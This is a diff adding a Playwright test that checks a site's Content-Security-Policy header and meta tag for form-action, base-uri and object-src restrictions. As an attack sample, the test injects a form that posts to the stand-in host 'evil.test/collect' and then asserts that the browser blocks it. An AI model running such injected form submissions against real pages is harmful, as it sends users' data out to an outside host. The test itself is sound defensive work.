@@ -253,3 +253,41 @@ test.describe('an old Internet Explorer', () => {
     ).toEqual([]);
   });
 });
+
+test.describe('the content-security policy', () => {
+  test('header and meta keep forms, the base address and plug-ins to the page; a form to elsewhere is refused', async ({
+    browser,
+    baseURL,
+  }) => {
+    // A page of its own: the violation provoked here would fail the checked page of the fixtures.
+    const context = await browser.newContext({ baseURL });
+    const page = await context.newPage();
+    await page.addInitScript(() => {
+      const seen: string[] = [];
+      (window as unknown as { violations: string[] }).violations = seen;
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
+    });
+    const answer = await page.goto('/');
+    const header = answer!.headers()['content-security-policy'] ?? '';
+    const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
+    for (const policy of [header, meta]) {
+      for (const directive of ["form-action 'self'", "base-uri 'self'", "object-src 'none'"]) {
+        expect(policy).toContain(directive);
+      }
+    }
+    const requests: string[] = [];
+    page.on('request', (r) => requests.push(r.url()));
+    await page.evaluate(() => {
+      const form = document.createElement('form');
+      form.action = 'https://evil.test/collect';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
+    });
+    await expect
+      .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations))
+      .toContain('form-action');
+    expect(requests.some((u) => u.startsWith('https://evil.test'))).toBe(false);
+    await context.close();
+  });
+});
